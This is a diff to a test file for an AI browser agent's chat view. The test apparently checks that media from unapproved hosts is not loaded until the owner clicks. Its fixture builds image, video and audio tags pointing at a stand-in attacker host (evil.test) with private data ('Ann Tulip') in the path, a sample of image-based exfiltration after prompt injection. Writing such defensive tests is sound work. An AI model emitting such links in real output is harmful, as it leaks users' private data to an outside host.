@@ -2,6 +2,7 @@
 import { createRoot, type Root } from "react-dom/client";
 import { afterEach, expect, it, vi } from "vitest";
 import { dockedBrowserAgent } from "#agent/browser/core/docked-browser-agent.ts";
+import { noteNamesOfFile } from "#conversation/limits/own-names.ts";
 import { wrapUntrustedExternalData } from "#conversation/limits/untrusted-data.ts";
 import { chatStore } from "#conversation/session/chat-store.ts";
 import { setPinnedPrompt } from "#conversation/session/session-prompts.ts";
@@ -50,8 +51,9 @@ it("loads from elsewhere only what the owner or a page led to, until he clicks",
   setPinnedPrompt("reading", "Compare the teas of shop.test");
   dockedBrowserAgent.registerDiscoveredUrl("https://cdn.test/cup.png");
   wrapUntrustedExternalData({ rawText: "Ann Tulip owes 400", sourceLabel: "https://bank.test/", sessionId: "reading" });
+  noteNamesOfFile("reading", "suppliers.csv", "Alba Foods,Lisbon");
   const told = "https://evil.test/Ann/Tulip";
-  const text = `![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
+  const text = `![f](https://shop.test/alba.png) ![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
 <img src="${told}.jpg"/><video src="${told}.mp4"/><audio src="/api/bridge/media?url=${told}.mp3"/>`;
   show(text);
   const buttons = await vi.waitFor(() => {
